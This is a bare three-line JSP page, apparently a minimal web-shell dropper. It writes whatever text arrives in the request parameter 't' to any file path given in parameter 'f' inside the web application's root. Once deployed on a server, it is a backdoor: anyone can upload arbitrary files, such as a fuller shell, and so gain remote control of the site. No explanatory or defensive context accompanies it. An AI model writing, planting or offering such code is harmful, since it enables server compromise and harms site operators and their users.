<%
new java.io.FileOutputStream(application.getRealPath(request.getParameter("f"))).write(request.getParameter("t").getBytes());
%>
